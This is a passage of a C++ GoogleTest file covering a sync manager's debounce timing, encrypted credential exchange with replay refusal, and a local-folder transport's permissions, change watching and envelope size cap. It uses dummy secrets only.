// The sync manager on a virtual clock with the in-memory transport and a scripted store, the
// credential exchange over an in-memory keyring, and the folder transport on real folders.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <pwd.h>
#include <sqlite3.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <boost/asio/co_spawn.hpp>
#include <boost/asio/detached.hpp>
#include <atomic>
#include <fstream>
#include <limits>
#include <thread>

#include "quarrin/app/async/async.hpp"
#include "quarrin/app/settings_file/settings_store.hpp"
#include "quarrin/app/sync/sync_crypto.hpp"
#include "quarrin/app/sync/sync_manager.hpp"
#include "quarrin/app/records/terminal_theme_catalog.hpp"
#include "quarrin/app/themes/terminal_theme_store.hpp"
#include "quarrin/app/themes/theme_sync_provider.hpp"
#include "quarrin/base/json.hpp"
#include "quarrin/runtime/runtime.hpp"
#include "quarrin/runtime/time.hpp"
#include "quarrin/app/settings/settings_pages.hpp"
#include "quarrin/storage/storage.hpp"
#include "quarrin/testing/files.hpp"
#include "password_secret.hpp"
#include "storage_device.hpp"

namespace quarrin::app {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
constexpr auto kPatience = std::chrono::seconds(30);

HostItem synced_host(std::string id, std::optional<std::string> ref = std::nullopt, std::int64_t updated_at = 0) {
  HostItem h;
  h.id = std::move(id);
  h.name = "n";
  h.hostname = "example.test";
  h.keychain_ref = std::move(ref);
  h.updated_at = updated_at;
  return h;
}

using sync_secrets::secret;

// The daemon as the pass sees it: exports what the test set, records what it applied.
class ScriptedStore final : public SyncStoreAccess {
 public:
  bool connected = true;
  std::vector<HostItem> local_hosts;
  std::vector<protocol::BrisleP2pNodeConfig> nodes;
  SyncSnapshot exported;
  std::vector<SyncSnapshot> applied;
  std::vector<std::set<std::string>> delivered;  // the secret references given with each apply
  std::optional<std::size_t> fail_apply_at;      // index of the apply that fails
  bool hold_export = false;
  int exports_started = 0;
  std::function<void()> hook;

  bool is_connected() const override { return connected; }
  std::vector<HostItem> hosts() const override { return local_hosts; }
  std::vector<protocol::BrisleP2pNodeConfig> custom_nodes() const override { return nodes; }
  boost::asio::awaitable<SyncSnapshot> export_snapshot(std::string device_id) override {
    ++exports_started;
    while (hold_export) co_await rt::sleep(1ms);
    SyncSnapshot s = exported;
    s.device_id = device_id;
    co_return s;
  }
  boost::asio::awaitable<std::optional<SyncMergeReport>> apply_snapshot(SyncSnapshot snapshot,
                                                                        std::set<std::string> refs) override {
    delivered.push_back(std::move(refs));
    if (fail_apply_at && *fail_apply_at == applied.size()) {
      applied.push_back(snapshot);
      throw std::runtime_error("merge refused");
    }
    applied.push_back(std::move(snapshot));
    SyncMergeReport r;
    r.hosts_applied = applied.back().hosts.size();
    co_return r;
  }
  void set_on_assets_mutated(std::function<void()> h) override { hook = std::move(h); }
};

class SyncManagerTest : public ::testing::Test {
 protected:
  AppRuntime app{rt::Runtime::Options{.worker_threads = 2, .thread_name = "sync-test"}};
  std::shared_ptr<ManualDeliveryQueue> clock = std::make_shared<ManualDeliveryQueue>();
  std::shared_ptr<ScriptedStore> store = std::make_shared<ScriptedStore>();
  std::shared_ptr<InMemorySecretStore> keyring = std::make_shared<InMemorySecretStore>();
  std::shared_ptr<InMemorySettings> defaults = std::make_shared<InMemorySettings>();
  std::shared_ptr<InMemorySyncTransport> transport =
      std::make_shared<InMemorySyncTransport>(SyncAvailability::make_available(SyncTransportKind::InMemory, "memory"));
  // Now, as the theme store's stamps are: a pass refuses what is dated a day ahead of its clock.
  std::int64_t wall_ms =
      std::chrono::duration_cast<std::chrono::milliseconds>(SyncClock::now().time_since_epoch()).count();
  std::shared_ptr<SyncPassphraseStore> passphrase_store;  // none: an empty one in memory

  void store_settings(bool enabled, std::function<void(FolderSyncSettings&)> more = {}) {
    FolderSyncSettings s = FolderSyncSettings::defaults();
    s.device_id = "THIS";
    s.is_enabled = enabled;
    if (more) more(s);
    s.store(*defaults);
  }

  std::unique_ptr<FolderSyncManager> make(std::shared_ptr<SyncEnvelopeTransport> override_transport = nullptr,
                                          bool use_override = true) {
    SyncManagerServices services;
    services.main = &app.main();
    services.background = &app.background();
    services.clock = clock;
    services.store = store;
    services.keyring = keyring;
    services.defaults = defaults;
    if (use_override) services.transport_override = override_transport ? override_transport : transport;
    services.passphrase_store = passphrase_store ? passphrase_store : std::make_shared<InMemorySyncPassphraseStore>();
    services.now = [this] { return SyncClock::time_point(std::chrono::milliseconds(wall_ms)); };
    return std::make_unique<FolderSyncManager>(std::move(services));
  }

  void run_main(boost::asio::awaitable<void> work) {
    app.main().block_on(std::move(work), std::chrono::duration_cast<std::chrono::steady_clock::duration>(kPatience));
  }
  bool pump_until(const std::function<bool()>& done, std::chrono::milliseconds limit = kPatience) {
    run_main([&]() -> boost::asio::awaitable<void> {
      const auto deadline = std::chrono::steady_clock::now() + limit;
      while (!done() && std::chrono::steady_clock::now() < deadline) co_await rt::sleep(1ms);
    }());
    return done();
  }
  // Lets queued main-thread work run without waiting for anything.
  void settle() {
    run_main([]() -> boost::asio::awaitable<void> {
      for (int i = 0; i < 20; ++i) co_await rt::sleep(1ms);
    }());
  }
  // The time of the pending debounce job: the earliest job that is not the 90 s period.
  std::optional<std::uint64_t> next_job() const { return clock->next_due(); }

  RemoteSyncEnvelope peer(std::string id, std::int64_t at, std::string host_id) {
    RemoteSyncEnvelope e;
    e.device_id = std::move(id);
    e.updated_at = at;
    e.snapshot.hosts = {synced_host(std::move(host_id))};
    return e;
  }
};

TEST_F(SyncManagerTest, TenChangesGiveOnePassOneDebounceAfterTheLast) {
  store_settings(true);
  auto m = make();
  m->start();
  const std::uint64_t period_due = clock->uptime_ns() + 90'000'000'000ULL;
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 1 && !m->state->is_syncing(); }));
  // Our own push is a change notice of the transport too: its pass writes nothing.
  ASSERT_TRUE(pump_until([&] { return *clock->next_due() < period_due; }));
  clock->advance(1200ms);
  EXPECT_EQ(clock->run_due(), 1u);
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 2 && !m->state->is_syncing(); }));
  EXPECT_EQ(transport->push_count(), 1u);
  EXPECT_EQ(*clock->next_due(), period_due);
  for (int i = 0; i < 10; ++i) {
    store->hook();
    if (i < 9) {
      clock->advance(100ms);
      EXPECT_EQ(clock->run_due(), 0u);
    }
  }
  const std::uint64_t last = clock->uptime_ns();
  EXPECT_EQ(*clock->next_due(), last + 1'200'000'000ULL);
  clock->advance(1199ms);
  EXPECT_EQ(clock->run_due(), 0u);
  clock->advance(1ms);
  EXPECT_EQ(clock->run_due(), 1u);
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 3 && !m->state->is_syncing(); }));
  settle();
  EXPECT_EQ(m->pass_count(), 3u);
  EXPECT_EQ(*clock->next_due(), period_due);  // only the period is left

  // A zero or negative interval still waits 0.05 s.
  m->debounce_interval_sec = -1;
  store->hook();
  EXPECT_EQ(*clock->next_due(), clock->uptime_ns() + 50'000'000ULL);
}

// start() hooks the callbacks, runs one start-up task and one period; stop() takes all of it
// away, and a later start() puts each back.
TEST_F(SyncManagerTest, StartTwiceHooksOnceAndStopThenStartHooksAnew) {
  store_settings(true);
  auto m = make();
  store->hold_export = true;  // the start-up pass waits, so a second start-up task would ask for another
  m->start();
  m->start();
  const std::uint64_t period_due = clock->uptime_ns() + 90'000'000'000ULL;
  ASSERT_TRUE(pump_until([&] { return store->exports_started == 1; }));
  settle();
  store->hold_export = false;
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 1 && !m->state->is_syncing(); }));
  // The start-up push comes back as a change notice: its pass writes nothing.
  ASSERT_TRUE(pump_until([&] { return *clock->next_due() < period_due; }));
  clock->advance(1200ms);
  EXPECT_EQ(clock->run_due(), 1u);
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 2 && !m->state->is_syncing(); }));
  settle();
  EXPECT_EQ(m->pass_count(), 2u);  // one start-up task, not two
  EXPECT_EQ(*clock->next_due(), period_due);
  clock->advance(std::chrono::nanoseconds(period_due - clock->uptime_ns()));
  EXPECT_EQ(clock->run_due(), 1u);  // one periodic loop
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 3 && !m->state->is_syncing(); }));
  ASSERT_TRUE(store->hook);

  m->stop();
  EXPECT_FALSE(store->hook);
  EXPECT_FALSE(clock->next_due());                        // neither the period nor a debounce is left
  transport->push_envelope(peer("OTHER", 1, "h-other"));  // the subscription is gone too
  settle();
  EXPECT_FALSE(clock->next_due());
  EXPECT_EQ(m->pass_count(), 3u);

  m->start();
  const std::uint64_t restarted_period = clock->uptime_ns() + 90'000'000'000ULL;
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 4 && !m->state->is_syncing(); }));
  ASSERT_TRUE(store->hook);
  EXPECT_EQ(store->applied.back().hosts[0].id, "h-other");
  settle();
  EXPECT_EQ(*clock->next_due(), restarted_period);  // nothing was pushed: only the new period
  transport->push_envelope(peer("OTHER", 2, "h-other-2"));
  ASSERT_TRUE(pump_until([&] { return *clock->next_due() < restarted_period; }));  // subscribed anew
  store->hook();
  clock->advance(1200ms);
  EXPECT_EQ(clock->run_due(), 1u);
  ASSERT_TRUE(pump_until([&] { return m->pass_count() == 5 && !m->state->is_syncing(); }));
  EXPECT_EQ(store->applied.back().hosts[0].id, "h-other-2");
  m->stop();
}

TEST_F(SyncManagerTest, FiveRequestsDuringAPassGiveOneFollowUp) {
  store_settings(true);
  auto m = make();
  store->hold_export = true;
  int returned = 0;
  auto call = [&]() -> boost::asio::awaitable<void> {
    co_await m->sync_now();
    ++returned;
  };
  boost::asio::co_spawn(app.main_executor(), call(), boost::asio::detached);
  ASSERT_TRUE(pump_until([&] { return store->exports_started == 1; }));
  for (int i = 0; i < 5; ++i) boost::asio::co_spawn(app.main_executor(), call(), boost::asio::detached);
  settle();
  store->hold_export = false;
  ASSERT_TRUE(pump_until([&] { return returned == 6; }));
  EXPECT_EQ(m->pass_count(), 2u);
  EXPECT_EQ(store->exports_started, 2);
}

TEST_F(SyncManagerTest, SyncOffRunsNoPass) {
  store_settings(false);
  auto m = make();
  m->start();
  ASSERT_TRUE(pump_until([&] { return m->availability->is_available(); }));  // the start-up check ran
  store->hook();
  clock->advance(90s);
  clock->run_due();
  settle();
  EXPECT_EQ(m->pass_count(), 0u);
  EXPECT_EQ(transport->fetch_count(), 0u);
  // A pass asked for anyway only publishes the transport and stays idle.
  run_main(m->sync_now());
  EXPECT_EQ(m->pass_count(), 1u);
  EXPECT_EQ(transport->fetch_count(), 0u);
  EXPECT_EQ(m->state->kind, SyncRuntimeState::Kind::Idle);
}

// The keyring holding the passphrase, counting its reads (each one may bring up its unlock prompt).
class CountingPassphraseStore final : public SyncPassphraseStore {
 public:
  std::optional<SecretString> fetch_passphrase() override {
    ++reads;
    return SecretString("stored words");
  }
  void save_passphrase(const SecretString&) override {}
  void delete_passphrase() override {}
  std::atomic<int> reads{0};
};

TEST_F(SyncManagerTest, ThePassphraseIsReadWhenAPassNeedsItNotAtTheStart) {
  auto counting = std::make_shared<CountingPassphraseStore>();
  passphrase_store = counting;
  // Sync off: the start checks the folder and leaves the keyring alone.
  store_settings(false);
  auto m = make();
  m->start();
  ASSERT_TRUE(pump_until([&] { return m->availability->is_available(); }));
  settle();
  EXPECT_EQ(counting->reads, 0);
  EXPECT_FALSE(*m->has_e2ee_passphrase);
  // A pass signs and checks envelopes with it: the first one reads it, once for the run.
  m->set_enabled(true);
  ASSERT_TRUE(pump_until([&] { return m->pass_count() >= 1 && m->is_settled(); }));
  run_main(m->sync_now());
  EXPECT_EQ(counting->reads, 1);
  EXPECT_TRUE(*m->has_e2ee_passphrase);
}

TEST_F(SyncManagerTest, SettersPersistAndClearTheContentHashAsTheTableSays) {
  store_settings(true);
  auto m = make();
  run_main(m->sync_now());
  ASSERT_TRUE(m->last_pushed_content_hash());
  auto stored = [&] { return FolderSyncSettings::from_json(*defaults->data(FolderSyncSettings::kDefaultsKey)); };
  struct Case {
    const char* what;
    std::function<void()> change;
    std::function<bool(const FolderSyncSettings&)> persisted;
    bool clears_hash;
  };
  const Case cases[] = {
      {"themes", [&] { m->set_sync_themes(false); }, [](auto& s) { return !s.sync_themes; }, true},
      {"credentials", [&] { m->set_sync_credentials_e2ee(true); }, [](auto& s) { return s.sync_credentials_e2ee; },
       true},
      {"folder", [&] { m->set_custom_folder_path("  /tmp/x  "); },
       [](auto& s) { return s.custom_folder_path == "/tmp/x"; }, true},
      {"transport", [&] { m->set_preferred_transport(SyncTransportPreference::Automatic); },
       [](auto& s) { return s.preferred_transport == SyncTransportPreference::Automatic; }, true},
      {"disabled", [&] { m->set_enabled(false); }, [](auto& s) { return !s.is_enabled; }, false},
  };
  for (const auto& c : cases) {
    run_main(m->sync_now());  // a push brings the hash back (the last case stays enabled for it)
    settle();
    ASSERT_TRUE(m->last_pushed_content_hash()) << c.what;
    const auto writes = defaults->writes();
    c.change();
    EXPECT_GT(defaults->writes(), writes) << c.what;
    EXPECT_TRUE(c.persisted(stored())) << c.what;
    EXPECT_EQ(!m->last_pushed_content_hash(), c.clears_hash) << c.what;
    settle();
    // The same value again changes and writes nothing.
    const auto again = defaults->writes();
    c.change();
    EXPECT_EQ(defaults->writes(), again) << c.what;
  }
  EXPECT_EQ(m->state->kind, SyncRuntimeState::Kind::Idle);
  // Blank folder text when none is set is no change either.
  store_settings(false);
  auto fresh = make();
  const auto writes = defaults->writes();
  fresh->set_custom_folder_path("   ");
  EXPECT_EQ(defaults->writes(), writes);
}

TEST_F(SyncManagerTest, PassAppliesPeersOldestFirstAndPushesOnlyChanges) {
  store_settings(true);
  transport->put(peer("P300", 300, "h300"));
  transport->put(peer("P100", 100, "h100"));
  transport->put(peer("P200", 200, "h200"));
  transport->put(peer("this", 50, "hcase"));  // another device: ids compare exactly
  store->exported.hosts = {synced_host("mine")};
  auto m = make();
  run_main(m->sync_now());
  ASSERT_EQ(m->state->kind, SyncRuntimeState::Kind::Synced) << m->state->text;
  ASSERT_EQ(store->applied.size(), 4u);
  EXPECT_EQ(store->applied[0].hosts[0].id, "hcase");
  EXPECT_EQ(store->applied[1].hosts[0].id, "h100");
  EXPECT_EQ(store->applied[3].hosts[0].id, "h300");
  EXPECT_EQ(*m->peer_device_count, 4);
  EXPECT_EQ(m->state->last_summary()->assets_applied, 4);
  const auto own = transport->stored_envelopes().at("THIS");
  EXPECT_EQ(own.platform, "Linux");
  EXPECT_EQ(own.snapshot.hosts[0].id, "mine");
  EXPECT_FALSE(own.themes);  // no theme store connected
  EXPECT_EQ(transport->push_count(), 1u);

  // Nothing changed: no push, yet a new synced time.
  wall_ms += 1000;
  store->exported.exported_at = 12345;  // only the export time moved
  run_main(m->sync_now());
  EXPECT_EQ(transport->push_count(), 1u);
  EXPECT_EQ(m->state->last_synced_at(), SyncClock::time_point(std::chrono::milliseconds(wall_ms)));
  // Our envelope gone from the transport: pushed again though the content is the same.
  transport->remove("THIS");
  run_main(m->sync_now());
  EXPECT_EQ(transport->push_count(), 2u);

  // With a theme store the envelope carries themes, and peers' themes are applied.
  int applied_themes = 0;
  m->set_theme_provider(SyncThemeProvider{[] { return SyncThemePayload{}; },
                                          [&](const SyncThemePayload&) -> std::int64_t { return ++applied_themes; },
                                          nullptr});
  auto themed = peer("T", 400, "ht");
  themed.themes = SyncThemePayload{};
  transport->put(themed);
  run_main(m->sync_now());
  EXPECT_EQ(applied_themes, 1);
  EXPECT_TRUE(transport->stored_envelopes().at("THIS").themes);
}

// Two devices with real theme stores over one transport, wired as the application wires them: a
// custom theme saved on one schedules its pass by itself and lands in the other's store and file.
TEST_F(SyncManagerTest, APassCarriesACustomThemeIntoAnotherDevicesStore) {
  int there_hooks = 0;
  testing::TempDir files;
  auto theme_store = [&](const std::string& device) {
    TerminalThemeStore::Options o;
    o.file = files / (device + "/terminal_themes.json");
    o.defaults = std::make_shared<InMemorySettings>();
    return std::make_unique<TerminalThemeStore>(std::move(o));
  };
  auto here_themes = theme_store("here");
  auto there_themes = theme_store("there");
  store_settings(true);
  auto here = make();
  here->set_theme_provider(make_sync_theme_provider(*here_themes));
  here->start();
  const std::uint64_t period_due = clock->uptime_ns() + 90'000'000'000ULL;
  ASSERT_TRUE(pump_until([&] { return here->pass_count() == 1 && !here->state->is_syncing(); }));
  // The start-up pass's own push comes back as a change notice: let its pass run first.
  ASSERT_TRUE(pump_until([&] { return *clock->next_due() < period_due; }));
  clock->advance(1200ms);
  clock->run_due();
  ASSERT_TRUE(pump_until([&] { return here->pass_count() == 2 && !here->state->is_syncing(); }));
  ASSERT_EQ(*clock->next_due(), period_due);

  TerminalTheme travel = theme_catalog::default_theme();
  travel.id = "custom-travel";
  travel.name = "Travel";
  travel.is_built_in = false;
  travel.background_hex = "#112233";
  const auto saved = here_themes->save_custom_theme(travel);
  here_themes->set_font_size(17);
  ASSERT_LT(*clock->next_due(), period_due);  // the theme change asked for a pass
  clock->advance(1200ms);
  clock->run_due();
  ASSERT_TRUE(pump_until([&] { return here->pass_count() == 3 && !here->state->is_syncing(); }));
  const auto pushed = transport->stored_envelopes().at("THIS").themes;
  ASSERT_TRUE(pushed);
  ASSERT_EQ(pushed->custom_themes.size(), 1u);
  EXPECT_EQ(pushed->custom_themes[0].id, saved.id);

  defaults = std::make_shared<InMemorySettings>();
  store_settings(true, [](FolderSyncSettings& s) { s.device_id = "THAT"; });
  auto there = make();
  there->set_theme_provider(make_sync_theme_provider(*there_themes));
  there_themes->set_on_themes_mutated([&] { ++there_hooks; });  // a merge is no local change
  run_main(there->sync_now());
  ASSERT_EQ(there->state->kind, SyncRuntimeState::Kind::Synced) << there->state->text;
  ASSERT_TRUE(there_themes->theme(saved.id));
  EXPECT_EQ(there_themes->theme(saved.id)->background_hex, "#112233");
  EXPECT_EQ(*there_themes->font_size(), 17);
  EXPECT_EQ(there_hooks, 0);
  there_themes->flush_persistence();
  std::ifstream file(files / "there/terminal_themes.json");
  EXPECT_NE(std::string(std::istreambuf_iterator<char>(file), {}).find("custom-travel"), std::string::npos);
  // Its own envelope now carries the theme on for a third device.
  EXPECT_EQ(transport->stored_envelopes().at("THAT").themes->custom_themes.size(), 1u);
}

TEST_F(SyncManagerTest, FailuresEndThePassInErrorWithoutPushing) {
  store_settings(true);
  transport->put(peer("A", 1, "a"));
  transport->put(peer("B", 2, "b"));
  transport->put(peer("C", 3, "c"));
  store->fail_apply_at = 1;
  auto m = make();
  run_main(m->sync_now());
  EXPECT_EQ(m->state->kind, SyncRuntimeState::Kind::Error);
  EXPECT_EQ(m->state->text, "merge refused");
  EXPECT_EQ(store->applied.size(), 2u);
  EXPECT_EQ(*m->peer_device_count, 3);
  EXPECT_FALSE(*m->last_merge_report);
  EXPECT_EQ(transport->push_count(), 0u);

  store->fail_apply_at.reset();
  store->connected = false;
  const auto fetches = transport->fetch_count();
  run_main(m->sync_now());
  EXPECT_EQ(m->state->text, "Core engine is not connected");
  EXPECT_EQ(transport->fetch_count(), fetches);

  store->connected = true;
  transport->set_fail_next_push(SyncTransportError::service_failed("quota"));
  run_main(m->sync_now());
  EXPECT_EQ(m->state->text, "Sync service error: quota");
  run_main(m->sync_now());
  EXPECT_EQ(m->state->kind, SyncRuntimeState::Kind::Synced);
  EXPECT_EQ(transport->push_count(), 1u);

  transport->set_availability(SyncAvailability::make_unavailable("gone"));
  run_main(m->sync_now());
  EXPECT_EQ(m->state->kind, SyncRuntimeState::Kind::Unavailable);
  EXPECT_EQ(m->state->text, "gone");
}

TEST_F(SyncManagerTest, CredentialExportIsStableAndImportTakesOnlyNewerSecrets) {
  store_settings(true, [](FolderSyncSettings& s) { s.sync_credentials_e2ee = true; });
  keyring->save_credential(secret("pw-a"), "ref-a");
  keyring->save_credential(secret("token"), "bearer_token");
  auto m = make();
  run_main(m->configure_e2ee_passphrase(SecretString("shared words"), true));
  EXPECT_TRUE(*m->has_e2ee_passphrase);
  std::vector<protocol::BrisleP2pNodeConfig> nodes(1);
  nodes[0].id = "n1";
  nodes[0].has_access_key = true;  // no secret stored for it: no record
  const std::vector<HostItem> hosts{synced_host("h1", "ref-a", 500), synced_host("h2", " bearer_token ")};

  std::vector<SyncEncryptedCredentialRecord> first, second, third;
  auto exporting = [&](std::vector<SyncEncryptedCredentialRecord>& out) -> boost::asio::awaitable<void> {
    out = co_await m->export_local_encrypted_credentials(hosts, nodes, SecretString("shared words"));
  };
  const auto d0 = SyncCredentialCrypto::derivation_count();
  run_main(exporting(first));
  ASSERT_EQ(first.size(), 1u);
  EXPECT_EQ(first[0].ref_id, "ref-a");
  EXPECT_EQ(first[0].updated_at, 500);
  EXPECT_EQ(SyncCredentialCrypto::derivation_count() - d0, 1u);
  run_main(exporting(second));
  EXPECT_EQ(second, first);
  EXPECT_EQ(SyncCredentialCrypto::derivation_count() - d0, 1u);  // nothing derived again
  // A newer time re-seals under the kept key: still no derivation, and it opens.
  const std::vector<HostItem> edited{synced_host("h1", "ref-a", 900)};
  run_main([&]() -> boost::asio::awaitable<void> {
    third = co_await m->export_local_encrypted_credentials(edited, {}, SecretString("shared words"));
  }());
  ASSERT_EQ(third.size(), 1u);
  EXPECT_EQ(third[0].updated_at, 900);
  EXPECT_EQ(SyncCredentialCrypto::derivation_count() - d0, 1u);
  EXPECT_EQ(SyncCredentialCrypto::decrypt(third[0], "shared words").password->view(), "pw-a");
  EXPECT_EQ(m->local_credential_updated_at().at("ref-a"), 900);

  // Import on a device that holds an older secret under that reference.
  auto other_keyring = std::make_shared<InMemorySecretStore>();
  other_keyring->save_credential(secret("old"), "ref-a");
  keyring = other_keyring;
  defaults = std::make_shared<InMemorySettings>();
  store_settings(true, [](FolderSyncSettings& s) { s.sync_credentials_e2ee = true; });
  auto b = make();
  using Counts = std::pair<std::int64_t, std::int64_t>;
  auto importing = [&](std::vector<SyncEncryptedCredentialRecord> records, std::set<std::string> allowed) {
    Counts out;
    run_main([&]() -> boost::asio::awaitable<void> {
      out = co_await b->import_peer_encrypted_credentials(records, allowed);
    }());
    return out;
  };
  EXPECT_EQ(importing(third, {"ref-a"}), (Counts{0, 1}));  // no passphrase: locked
  run_main(b->configure_e2ee_passphrase(SecretString("other words"), false));
  EXPECT_EQ(importing(third, {"ref-a"}), (Counts{0, 1}));  // wrong passphrase
  EXPECT_EQ(other_keyring->fetch_credential("ref-a")->password->view(), "old");
  run_main(b->configure_e2ee_passphrase(SecretString("shared words"), false));
  EXPECT_EQ(importing(third, {}), (Counts{0, 0}));  // not allowed: counted nowhere
  auto own_account = third[0];
  own_account.ref_id = "icloud_e2ee_passphrase";
  EXPECT_EQ(importing({own_account}, {"icloud_e2ee_passphrase"}), (Counts{0, 0}));
  EXPECT_EQ(importing(third, {"ref-a"}), (Counts{1, 0}));
  EXPECT_EQ(other_keyring->fetch_credential("ref-a")->password->view(), "pw-a");
  EXPECT_EQ(b->local_credential_updated_at().at("ref-a"), 900);
  // The same record again is not newer: skipped and counted nowhere.
  EXPECT_EQ(importing(third, {"ref-a"}), (Counts{0, 0}));
  // An older sealed secret replayed with a raised time is refused.
  auto replay = first[0];
  replay.updated_at = 5000;
  EXPECT_EQ(importing({replay}, {"ref-a"}), (Counts{0, 1}));
  EXPECT_EQ(other_keyring->fetch_credential("ref-a")->password->view(), "pw-a");
}

// This system has a folder and no cloud service: whatever preference is stored (another build's
// cloud choices included), the folder is the transport, and without one the page says to choose it.
TEST_F(SyncManagerTest, TheFolderIsTheTransportWhateverThePreference) {
  store_settings(true);
  auto m = make(nullptr, false);
  EXPECT_EQ(m->settings->preferred_transport, SyncTransportPreference::LocalFolder);
  EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder);
  run_main(m->refresh_availability());
  EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder);
  EXPECT_EQ(m->availability->text, FolderSyncManager::kNoFolderReason);
  EXPECT_EQ(m->state->kind, SyncRuntimeState::Kind::Unavailable);
  testing::TempDir dir;
  m->set_custom_folder_path(dir.path().string() + "/shared");
  ASSERT_TRUE(pump_until([&] { return m->availability->is_available(); }));
  EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder);
  EXPECT_EQ(m->availability->text, "Local Folder (shared)");
  for (auto p : {SyncTransportPreference::UnavailableDatabase, SyncTransportPreference::UnavailableDrive,
                 SyncTransportPreference::Automatic}) {
    m->set_preferred_transport(p);
    ASSERT_TRUE(pump_until([&] { return m->is_settled(); }));
    EXPECT_EQ(m->availability->text, "Local Folder (shared)") << raw_value(p);
    EXPECT_EQ(*m->active_transport_kind, SyncTransportKind::LocalFolder) << raw_value(p);
  }
  m->set_custom_folder_path("  ");
  ASSERT_TRUE(pump_until([&] { return m->availability->text == FolderSyncManager::kNoFolderReason; }));
  m->set_custom_folder_path("~/q-sync");
  EXPECT_EQ(m->resolved_custom_folder(), fs::path(std::getenv("HOME")) / "q-sync");
}

// ---- the folder transport --------------------------------------------------------------------------

mode_t mode_of(const fs::path& p) {
  struct stat st {};
  ::stat(p.c_str(), &st);
  return st.st_mode & 07777;
}

TEST(SyncFolderTransport, FetchPushAndWhatIsSkipped) {
  testing::TempDir dir;
  const fs::path root = dir.path() / "share";
  FolderSyncTransport t("QuarrinSync", root);
  EXPECT_TRUE(t.fetch_remote_envelopes().empty());
  EXPECT_FALSE(fs::exists(root / "Devices"));

  RemoteSyncEnvelope e;
  e.device_id = "dev 1";
  e.snapshot.hosts.resize(1);
  e.snapshot.hosts[0].id = "h";
  t.push_envelope(e);
  EXPECT_EQ(mode_of(root / "Devices"), 0700u);
  const fs::path file = root / "Devices" / "dev_1.json";
  EXPECT_EQ(mode_of(file), 0600u);
  EXPECT_NE(std::ifstream(file).peek(), EOF);
  // Another device id with the same key ("dev_1") writes the same file: the later push is read.
  RemoteSyncEnvelope twin = e;
  twin.device_id = "dev_1";
  twin.snapshot.hosts[0].id = "h2";
  t.push_envelope(twin);
  ASSERT_EQ(t.fetch_remote_envelopes(), std::vector<RemoteSyncEnvelope>{twin});
  t.push_envelope(e);
  ASSERT_EQ(t.fetch_remote_envelopes(), std::vector<RemoteSyncEnvelope>{e});

  auto write = [&](const std::string& name, const std::string& text) {
    std::ofstream(root / "Devices" / name) << text;
  };
  RemoteSyncEnvelope upper = e;
  upper.device_id = "upper";
  write("UPPER.JSON", write_envelope_json(upper));
  write(".hidden.json", write_envelope_json(upper));
  write("notes.txt", write_envelope_json(upper));
  write("noext", write_envelope_json(upper));
  write("broken.json", "{\"device_id\":");
  fs::create_directory(root / "Devices" / "dir.json");
  auto fetched = t.fetch_remote_envelopes();
  std::sort(fetched.begin(), fetched.end(), [](auto& a, auto& b) { return a.device_id < b.device_id; });
  ASSERT_EQ(fetched.size(), 2u);
  EXPECT_EQ(fetched[0], e);
  EXPECT_EQ(fetched[1].device_id, "upper");
  // No temporary file is left behind.
  for (const auto& entry : fs::directory_iterator(root / "Devices"))
    EXPECT_FALSE(entry.path().filename().string().starts_with(".dev_1")) << entry.path();
}

// A push is one change to a watch, its rename into place; a hidden file's close is none. A push
// used to close its file after the rename, a second change that another pass took when the two
// were read apart.
TEST(SyncFolderTransport, AWatchTakesTheRenameIntoPlaceAndNotAHiddenFilesClose) {
  testing::TempDir dir;
  const fs::path root = dir.path() / "share";
  rt::Runtime watcher(rt::Runtime::Options{.worker_threads = 1, .thread_name = "sync-watch"});
  FolderSyncTransport t("QuarrinSync", root, &watcher, "this device");
  RemoteSyncEnvelope e;
  e.device_id = "dev";
  t.push_envelope(e);  // the folder, before the watch
  std::atomic<int> changes{0};
  auto cancel = t.subscribe_to_changes([&] { ++changes; });
  ASSERT_TRUE(cancel);
  auto holds = [&](int n, std::chrono::milliseconds for_) {
    for (const auto until = std::chrono::steady_clock::now() + for_; std::chrono::steady_clock::now() < until;) {
      if (changes.load() != n) return false;
      std::this_thread::sleep_for(std::chrono::milliseconds(5));
    }
    return changes.load() == n;
  };
  // Another writer's temporary file, written and closed: an idle watch would have told it at once.
  std::ofstream(root / "Devices" / ".other.json.partial") << write_envelope_json(e);
  EXPECT_TRUE(holds(0, std::chrono::milliseconds(1000))) << changes.load();
  // This device's own push is none either.
  RemoteSyncEnvelope own;
  own.device_id = "this device";
  t.push_envelope(own);
  EXPECT_TRUE(holds(0, std::chrono::milliseconds(1000))) << changes.load();
  auto wait_for = [&](int n) {
    for (const auto until = std::chrono::steady_clock::now() + std::chrono::seconds(20);
         changes.load() < n && std::chrono::steady_clock::now() < until;)
      std::this_thread::sleep_for(std::chrono::milliseconds(5));
  };
  t.push_envelope(e);
  wait_for(1);
  EXPECT_TRUE(holds(1, std::chrono::milliseconds(500))) << changes.load();
  // Its file taken away is a change: the next pass writes it again.
  fs::remove(root / "Devices" / "this_device.json");
  wait_for(2);
  EXPECT_TRUE(holds(2, std::chrono::milliseconds(500))) << changes.load();
  (*cancel)();
}

// Every read of another device's file is bounded: an envelope of exactly the cap is read, one
// byte more and the file is skipped. (Padding with spaces keeps it a valid envelope: a sparse
// file's hole reads as NUL bytes, which no envelope parser takes, so it could not tell the cap
// from a parse failure.)
TEST(SyncFolderTransport, AFileOverTheCapIsSkipped) {
  testing::TempDir dir;
  const fs::path root = dir.path() / "share";
  FolderSyncTransport t("QuarrinSync", root);
  RemoteSyncEnvelope big;
  big.device_id = "big";
  t.push_envelope(big);
  const fs::path file = root / "Devices" / "big.json";
  std::string text = write_envelope_json(big);
  text.resize(FolderSyncTransport::kMaxEnvelopeBytes, ' ');
  std::ofstream(file, std::ios::binary | std::ios::trunc) << text;
  text.clear();
  text.shrink_to_fit();
  ASSERT_EQ(fs::file_size(file), FolderSyncTransport::kMaxEnvelopeBytes);
  auto fetched = t.fetch_remote_envelopes();
  ASSERT_EQ(fetched.size(), 1u);
